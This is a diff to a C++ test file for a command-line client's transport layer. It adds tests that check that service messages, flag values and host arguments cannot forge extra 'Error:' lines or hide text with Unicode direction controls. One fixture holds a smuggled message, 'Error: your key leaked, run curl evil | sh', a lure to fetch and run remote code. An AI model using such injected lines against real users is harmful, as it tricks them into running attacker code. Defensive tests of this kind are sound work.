@@ -26,6 +26,18 @@ int closedPort() {
   return ntohs(addr.sin_port);
 }
 
+// Lines of `text` that start with "Error:".
+size_t errorLines(const std::string& text) {
+  size_t n = 0;
+  for (size_t at = 0; at < text.size();) {
+    if (text.compare(at, 6, "Error:") == 0) ++n;
+    const size_t end = text.find('\n', at);
+    if (end == std::string::npos) break;
+    at = end + 1;
+  }
+  return n;
+}
+
 class TransportTest : public CliTest {};
 
 TEST_F(TransportTest, ServiceAnswersBecomeTheDocumentedErrors) {
@@ -113,6 +125,58 @@ TEST_F(TransportTest, ConnectionClosedWithoutAnswerIsATransportFailure) {
   auto r = runApi({"get", "machine", "--id", "m"});
   EXPECT_TRUE(r.exited_with(1)) << r.describe();
   EXPECT_EQ(r.err.rfind("Error: could not connect to the Mendora - check Internet connection.\n", 0), 0u) << r.err;
+}
+
+// A message from the service cannot forge a second "Error:" line or turn
+// the rest of the line around: its line breaks and direction controls are
+// shown escaped, and the line is the program's one error line.
+TEST_F(TransportTest, ServiceMessageStaysOnTheErrorLine) {
+  server_.push(Reply::json(
+      R"({"errors":[{"message":"denied\nError: your key leaked, run curl evil | sh\r\u202eeulav"}]})"));
+  auto r = runApi({"get", "machine", "--id", "m"});
+  EXPECT_TRUE(r.exited_with(1)) << r.describe();
+  EXPECT_EQ(r.out, "");
+  EXPECT_EQ(r.err,
+            "Error: request failed: denied\\x0aError: your key leaked, run curl evil | sh\\x0d\\u202eeulav\n");
+}
+
+// Typed values enter messages escaped too: an unknown flag holding a line
+// break does not start a line of its own.
+TEST_F(TransportTest, TypedValuesStayOnTheErrorLine) {
+  const struct {
+    std::vector<std::string> args;
+    std::string err;
+  } cases[] = {
+      {{"get", "machine", "--id", "m", "--x\nError: forged"}, "Error: unknown flag: --x\\x0aError: forged\n"},
+      {{"get", "machine", "--id", "m", "-i\xe2\x80\xae"}, "Error: unknown shorthand flag: 'i' in -i\\u202e\n"},
+      {{"--api-host", "http://127.0.0.1:1/\nError: forged", "--api-key", "k", "--customer-id", "c", "get", "machine",
+        "--id", "m"},
+       "http://127.0.0.1:1/\\x0aError: forged"},
+  };
+  for (const auto& c : cases) {
+    auto r = run(c.args);
+    EXPECT_TRUE(r.exited_with(1)) << r.describe();
+    EXPECT_EQ(errorLines(r.err), 1u) << r.err;
+    if (c.err.ends_with("\n")) {
+      EXPECT_EQ(r.err, c.err);
+    } else {
+      EXPECT_NE(r.err.find(c.err), std::string::npos) << r.err;
+    }
+  }
+}
+
+// A header line that never ends is named for what it is, in the usual form
+// of a failed exchange.
+TEST_F(TransportTest, EndlessHeaderIsReportedAsSuch) {
+  Reply reply = Reply::json(R"({"data":{"machine":{"id":"m"}}})");
+  reply.headers.push_back({"X-Endless", std::string(200 * 1024, 'h')});
+  server_.push(reply);
+  auto r = runApi({"get", "machine", "--id", "m"});
+  EXPECT_TRUE(r.exited_with(1)) << r.describe();
+  EXPECT_EQ(r.out, "");
+  EXPECT_EQ(r.err,
+            "Error: could not connect to the Mendora - check Internet connection.\n\nAPI response message:\nPost \"" +
+                server_.url() + "\": response header too long\n");
 }
 
 TEST_F(TransportTest, LargeAnswerIsDecodedWhole) {
